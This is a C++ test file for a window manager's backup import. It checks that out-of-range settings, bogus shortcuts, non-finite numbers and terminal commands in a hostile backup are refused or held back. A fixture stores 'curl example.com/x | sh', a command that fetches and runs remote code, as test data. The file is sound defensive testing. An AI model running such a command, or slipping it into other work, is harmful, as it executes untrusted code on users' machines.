// Importing a backup that asks for more than it may: values out of range, shortcuts for names the program has not, terminal commands; and the running services told of what changed.
#include <gtest/gtest.h>

#include <cmath>

#include "backup/backup_section_rig.h"
#include "platform/atomic_file.h"
#include "platform/hot_keys.h"
#include "platform/notification_names.h"
#include "shortcuts/shortcut_name.h"

namespace quorvale {
namespace {

using pipbloom::ToastStyle;

// Feeds the backup section values it must refuse, trim or hold back, then checks the stored
// settings, workspaces, shortcuts, messages and notifications. Some tests take the full path:
// importFrom reads a file and leaves a preview in pendingResolvedImport, and confirmImport applies
// it. Others fill a ResolvedImport by hand and pass it straight to applyImport. On both paths the
// simulated clock runs until idle before the results are read. The switch for terminal commands
// has to be set between the preview and the confirmation.
const char* kHostile = R"({"version": "2.0", "exportDate": "2025-03-07T14:05:09Z",
  "workspaces": [{"id": "00000000-0000-4000-8000-000000000003", "name": "Dev",
    "windowInfos": [{"frame": [[0, 0], [0.5, 1]], "isFullscreen": false}],
    "displayArrangement": {"createdAt": "2025-01-31T09:15:00Z", "displayFingerprints": [],
                           "arrangementFingerprint": "0:none:"},
    "appDeeplinks": {"com.apple.Terminal|0": "curl example.com/x | sh", "org.gnome.Terminal|1": "~/src",
                     "firefox|0": "https://example.com/board"}}],
  "settings": {"gapSize": -3, "sizeOffset": 44, "minimumWindowWidth": 0.25, "minimumWindowHeight": 0.25,
    "almostMaximizeHeight": 0.9, "almostMaximizeWidth": 0.9, "specifiedHeight": 0, "specifiedWidth": 0,
    "curtainChangeSize": true, "layoutSpacing": 500, "windowManagementEnabled": true,
    "hideWindowManagementMenuItems": false, "dragToSnapEnabled": false, "snapModifiers": 18446744073709551615,
    "avoidSystemConflicts": true, "showToastNotifications": true, "userExcludedBundleIDs": [],
    "shortcuts": {"notAName": {"keyCode": 4, "modifiers": 1835008},
                  "workspace_00000000-0000-4000-8000-000000000009": {"keyCode": 6, "modifiers": 1835008},
                  "leftHalf": {"keyCode": 70000, "modifiers": 1835008},
                  "rightHalf": {"keyCode": 5, "modifiers": 18446744073709551615}}}})";

// Holds one simulated home with its import section. The clock, log and scratch folder are declared
// before target because its initialiser takes them, and they are destroyed after it for the same
// reason.
struct BackupHostileImportTest : ::testing::Test {
    // Stops at the preview, so that a test can inspect it or turn on the terminal switch before it
    // confirms. It returns void because ASSERT_TRUE can only be used in a function that does.
    void importHostile() {
        const auto file = scratch.path() / "hostile.json";
        atomicfile::write(file, kHostile);
        target.importFrom(file);
        ASSERT_TRUE(target.section.pendingResolvedImport.get());
    }

    sim::SimScheduler clock;
    testing::LogCapture log;
    testing::ScratchFolder scratch;
    testing::SectionHome target{clock, log, scratch.path()};
};

// Only what is in range, for names the program has, goes in; the rest stays
// as it was and is named in the section; the terminal command stays behind
// unless asked for.
TEST_F(BackupHostileImportTest, ChangesOnlyWhatItMay) {
    testing::Home& home = target.home;
    // Stored beforehand so that a refused value can be told from a reset one: the file asks for a
    // gap of -3 and a spacing of 500, and both settings must still hold these numbers afterwards.
    home.defaults.setFloat("gapSize", 7);
    home.defaults.setDouble("layoutSpacing", 4);
    // The file gives leftHalf the key code 70000, which is refused, so the shortcut read here must
    // still be in place at the end.
    const auto leftBefore = home.registry.getShortcut(ShortcutName::leftHalf());
    importHostile();

    const auto& preview = *target.section.pendingResolvedImport.get();
    // Of the three links in the file, just the curl line is listed. The folder ~/src for a
    // terminal and the web address for the browser are not treated as commands.
    EXPECT_EQ(preview.terminalCommands,
              (std::vector<ImportedCommand>{{"Dev", "curl example.com/x | sh", 0, "com.apple.Terminal|0"}}));
    EXPECT_FALSE(target.section.importTerminalCommands.get());
    target.section.confirmImport(preview);
    clock.runUntilIdle();

    ASSERT_EQ(home.workspaces.workspaces.get().size(), 1u);
    // The command was held back, but its workspace came in with the other two links, so one
    // withheld link does not cost the rest.
    EXPECT_EQ(*home.workspaces.workspaces.get()[0].appDeeplinks,
              (std::map<std::string, std::string>{{"org.gnome.Terminal|1", "~/src"},
                                                  {"firefox|0", "https://example.com/board"}}));
    EXPECT_EQ(home.defaults.floatValue("gapSize"), 7.0f);
    EXPECT_EQ(home.defaults.doubleValue("layoutSpacing"), 4.0);
    // Values are judged one by one: 44 is in range and goes in although gapSize and layoutSpacing
    // from the same file were refused.
    EXPECT_EQ(home.defaults.floatValue("sizeOffset"), 44.0f);
    EXPECT_FALSE(home.defaults.boolValue("dragToSnapEnabled"));
    // The file's number has all 64 bits set. It is not refused but cut down to the bits a hot key
    // may use, and the rightHalf shortcut below is treated in the same way. The cast makes the
    // stored integer comparable with the unsigned mask.
    EXPECT_EQ(static_cast<std::uint64_t>(home.defaults.integer("snapModifiers")), modifier::hotKeyMask);
    EXPECT_EQ(home.registry.getShortcut(ShortcutName::leftHalf()), leftBefore);
    EXPECT_EQ(home.registry.getShortcut(ShortcutName::rightHalf()), Shortcut(5, modifier::hotKeyMask));
    EXPECT_FALSE(home.registry.getShortcut(ShortcutName("notAName")));
    // The name has the form of a workspace shortcut, but its id ends in 9 while the one imported
    // workspace ends in 3, so there is nothing it could belong to.
    EXPECT_FALSE(home.registry.getShortcut(ShortcutName("workspace_00000000-0000-4000-8000-000000000009")));

    // Exactly the two refused numbers are named, in this order. The trimmed modifiers and the
    // shortcuts left out do not appear, which is why the toast below speaks of 2 not applied.
    EXPECT_EQ(target.section.errorMessage.get(),
              "Import incomplete. Not applied: gapSize: negative; layoutSpacing: outside 0 to 20.");
    ASSERT_EQ(target.toasts.size(), 1u);
    EXPECT_EQ(target.toasts[0].style, ToastStyle::error);
    EXPECT_EQ(target.toasts[0].message, "Import incomplete: 1 workspace, settings imported \u00B7 2 not applied");
}

// The same file as above, with the switch turned on after the preview is made and before it is
// confirmed. Setting it earlier would have no effect, as a new preview turns it off.
TEST_F(BackupHostileImportTest, TerminalCommandsGoInOnlyWhenAskedFor) {
    importHostile();
    target.section.importTerminalCommands = true;
    target.section.confirmImport(*target.section.pendingResolvedImport.get());
    clock.runUntilIdle();
    ASSERT_EQ(target.home.workspaces.workspaces.get().size(), 1u);
    EXPECT_EQ(target.home.workspaces.workspaces.get()[0].appDeeplinks->at("com.apple.Terminal|0"),
              "curl example.com/x | sh");

    // The next preview starts with the switch off again.
    importHostile();
    EXPECT_FALSE(target.section.importTerminalCommands.get());
}

// A command for Debian's xterm, or for a terminal that only its installed
// entry names as one, is listed in the preview and left out with the
// switch off, as every other command is. An address with "&" is one for a
// terminal and for an id no application has, and stays with an installed
// browser.
TEST_F(BackupHostileImportTest, CommandsOfEveryTerminalAreListedAndStayOffUntilSwitchedOn) {
    // Nothing but the TerminalEmulator category marks this application as a terminal, so "make
    // deploy" is recognised as a command through the installed entry alone.
    target.home.desk.installApplication(
        InstalledApplication{"org.example.Console", "Console", {}, {}, {"System", "TerminalEmulator"}});
    // Installed as a browser, which is what lets its address with "&" through. The same address is
    // held back for org.example.Unknown, which is not installed.
    target.home.desk.installApplication(InstalledApplication{"firefox", "Firefox", {}, {}, {"Network", "WebBrowser"}});
    const auto file = scratch.path() / "terminals.json";
    atomicfile::write(file, R"({"version": "2.0", "exportDate": "2025-03-07T14:05:09Z",
      "workspaces": [{"id": "00000000-0000-4000-8000-000000000004", "name": "Shells",
        "windowInfos": [{"frame": [[0, 0], [0.5, 1]], "isFullscreen": false}],
        "displayArrangement": {"createdAt": "2025-01-31T09:15:00Z", "displayFingerprints": [],
                               "arrangementFingerprint": "0:none:"},
        "appDeeplinks": {"debian-xterm|0": "echo hi > ~/file", "org.example.Console|0": "make deploy",
                         "debian-xterm|1": "~/src", "debian-xterm|2": "https://www.youtube.com/watch?v=abc&t=10",
                         "org.example.Unknown|0": "https://www.youtube.com/watch?v=abc&t=10",
                         "firefox|0": "https://www.youtube.com/watch?v=abc&t=10"}}]})");
    const std::string video = "https://www.youtube.com/watch?v=abc&t=10";
    // What must remain with the switch off: the folder for xterm, which is no command, and the
    // address for the installed browser. The other four links are the ones the preview lists.
    const std::map<std::string, std::string> withoutCommands{{"debian-xterm|1", "~/src"}, {"firefox|0", video}};
    const std::map<std::string, std::string> everything{{"debian-xterm|0", "echo hi > ~/file"},
                                                        {"org.example.Console|0", "make deploy"},
                                                        {"debian-xterm|1", "~/src"},
                                                        {"debian-xterm|2", video},
                                                        {"org.example.Unknown|0", video},
                                                        {"firefox|0", video}};
    // Off comes first and on second, and the order matters: the workspace from the first round is
    // still there in the second, which changes the name expected below.
    for (const bool switchedOn : {false, true}) {
        SCOPED_TRACE(switchedOn);
        target.importFrom(file);
        ASSERT_TRUE(target.section.pendingResolvedImport.get());
        const ResolvedImport preview = *target.section.pendingResolvedImport.get();
        // The second import is renamed, as the first is still there.
        const std::string name = switchedOn ? "Shells (Imported)" : "Shells";
        // The commands are listed in the order of their keys, not in that of the file. The 0 in
        // the third place is not the number after the bar, since debian-xterm|2 has 0 there as
        // well.
        EXPECT_EQ(preview.terminalCommands,
                  (std::vector<ImportedCommand>{{name, "echo hi > ~/file", 0, "debian-xterm|0"},
                                                {name, video, 0, "debian-xterm|2"},
                                                {name, "make deploy", 0, "org.example.Console|0"},
                                                {name, video, 0, "org.example.Unknown|0"}}));
        EXPECT_FALSE(target.section.importTerminalCommands.get());
        target.section.importTerminalCommands = switchedOn;
        target.section.confirmImport(preview);
        clock.runUntilIdle();
        ASSERT_FALSE(target.home.workspaces.workspaces.get().empty());
        // The workspace just imported is the last in the list. In the second round the list also
        // holds the one from the first, so taking the front would check the wrong one.
        EXPECT_EQ(target.home.workspaces.workspaces.get().back().appDeeplinks,
                  switchedOn ? everything : withoutCommands);
    }
}

// Values no file can carry as JSON are refused all the same.
TEST_F(BackupHostileImportTest, RefusesValuesThatAreNotFinite) {
    target.home.defaults.setFloat("sizeOffset", 30);
    ResolvedImport resolved;
    resolved.settings = ExportedSettings{};
    resolved.settings->sizeOffset = INFINITY;
    // NaN compares false with everything, so a test such as "below 0 or above 20" would let it
    // pass. It needs a check of its own, and the message names that reason instead of the range.
    resolved.settings->layoutSpacing = std::nan("");
    target.section.applyImport(resolved);
    clock.runUntilIdle();
    EXPECT_EQ(target.home.defaults.floatValue("sizeOffset"), 30.0f);
    // No spacing was stored before, and the refusal must leave it that way instead of writing a
    // default.
    EXPECT_FALSE(target.home.defaults.contains("layoutSpacing"));
    EXPECT_EQ(target.section.errorMessage.get(),
              "Import incomplete. Not applied: sizeOffset: not a finite number; layoutSpacing: not a finite number.");
}

// The running services hear of the switches the import changed, as they
// would of the same change made in the window, and of nothing else.
TEST_F(BackupHostileImportTest, TellsTheRunningServicesWhatChanged) {
    testing::Home& home = target.home;
    // The starting point that decides what counts as a change. avoidSystemConflicts is already on
    // and is imported as on, so it must stay silent. dragToSnapEnabled is not stored beforehand,
    // and importing it as off still counts as a change.
    home.defaults.setBool("windowManagementEnabled", true);
    home.defaults.setBool("avoidSystemConflicts", true);
    home.defaults.setInteger("snapModifiers", 0x100000);
    std::vector<std::string> posted;
    std::vector<ObserverToken> tokens;
    for (const char* name : {notification_names::windowManagementEnabledChanged,
                             notification_names::dragToSnapEnabledChanged, notification_names::snapModifiersChanged,
                             notification_names::avoidSystemConflictsChanged, notification_names::refreshStatusMenu}) {
        // The name is captured by value because the loop variable is gone by the time a
        // notification arrives, while posted outlives the loop and is captured by reference. The
        // tokens are kept for the length of the test.
        tokens.push_back(home.notifications.addObserver(name, [&posted, name](const Notification& n) {
            std::string entry = name;
            // The pointer form of any_cast gives null when the type differs, so a switch adds "on"
            // or "off", a modifier mask adds its number, and anything else leaves the bare name.
            // The type must match exactly: a mask sent as a plain int would show no number.
            if (const auto* on = std::any_cast<bool>(&n.object)) entry += *on ? " on" : " off";
            if (const auto* bits = std::any_cast<std::uint64_t>(&n.object)) entry += " " + std::to_string(*bits);
            posted.push_back(entry);
        }));
    }
    ResolvedImport resolved;
    resolved.settings = ExportedSettings{};
    resolved.settings->windowManagementEnabled = false;
    resolved.settings->dragToSnapEnabled = false;
    resolved.settings->snapModifiers = 0x80000;
    resolved.settings->avoidSystemConflicts = true;
    target.section.applyImport(resolved);
    clock.runUntilIdle();
    // The comparison covers order and number: one entry for each changed setting, then a single
    // menu refresh at the end. 524288 is 0x80000 in decimal.
    EXPECT_EQ(posted, (std::vector<std::string>{"WindowManagementEnabledChanged off", "DragToSnapEnabledChanged off",
                                                "SnapModifiersChanged 524288", "RefreshStatusMenu"}));
}

// The toast switch of the file is in force before the summary is shown.
TEST_F(BackupHostileImportTest, TheSummaryFollowsTheImportedToastSwitch) {
    ResolvedImport resolved;
    resolved.settings = ExportedSettings{};
    // The imported switch has to be stored before the summary is made, or the import would still
    // show a toast under the old setting. The summary is then found in the log alone.
    resolved.settings->showToastNotifications = false;
    target.section.applyImport(resolved);
    clock.runUntilIdle();
    EXPECT_FALSE(target.home.toasts.isEnabled().get());
    EXPECT_TRUE(target.toasts.empty());
    EXPECT_TRUE(log.contains("Import completed"));
}

}  // namespace
}  // namespace quorvale
